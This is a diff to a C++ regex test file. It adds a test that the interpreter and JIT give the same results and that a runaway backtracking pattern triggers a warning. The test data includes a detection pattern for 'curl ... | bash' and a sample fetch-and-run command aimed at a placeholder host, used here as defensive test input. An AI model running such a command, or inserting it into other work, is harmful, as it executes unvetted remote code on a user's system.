@@ -120,6 +120,25 @@ TEST(Regex, MatchLimitMeansNoMatchAndAWarning) {
   EXPECT_TRUE(backtracking.search(found_late));
 }
 
+// Short subjects run on the interpreter until a pattern has been used often; long ones go to
+// the JIT at once. Both must answer alike, limits included.
+TEST(Regex, InterpreterAndJitAgree) {
+  const auto re = Regex::must("(?i)curl\\s+[^|]*\\|\\s*(ba)?sh\\b");
+  const std::string hit = "curl -s http://x.test/a.sh | bash";
+  const std::string miss = "curl -s http://x.test/a.sh > a.sh";
+  const std::string long_hit = std::string(8192, ' ') + hit;
+  for (int round = 0; round < 100; ++round) {  // crosses the point where the JIT takes over
+    ASSERT_TRUE(re.search(hit)) << round;
+    ASSERT_FALSE(re.search(miss)) << round;
+  }
+  EXPECT_TRUE(re.search(long_hit));
+
+  LogCapture capture;
+  const auto runaway = Regex::must("(a+)+$");
+  EXPECT_FALSE(runaway.search(std::string(40, 'a') + "b"));  // interpreter, short subject
+  EXPECT_TRUE(capture.contains("WARNING:oxlan.regex:"));
+}
+
 TEST(Regex, EscapeRoundTrips) {
   const std::string literals[] = {"a.b*c",          "(x)[y]{z}",         "^$|\\",   "1+1=2?",  "-&~#",
                                   " tab\tnl\nvt\v", "\xC3\xA9t\xC3\xA9", "\\Z{,3}", "\\u0041", std::string("nul\0", 4)};
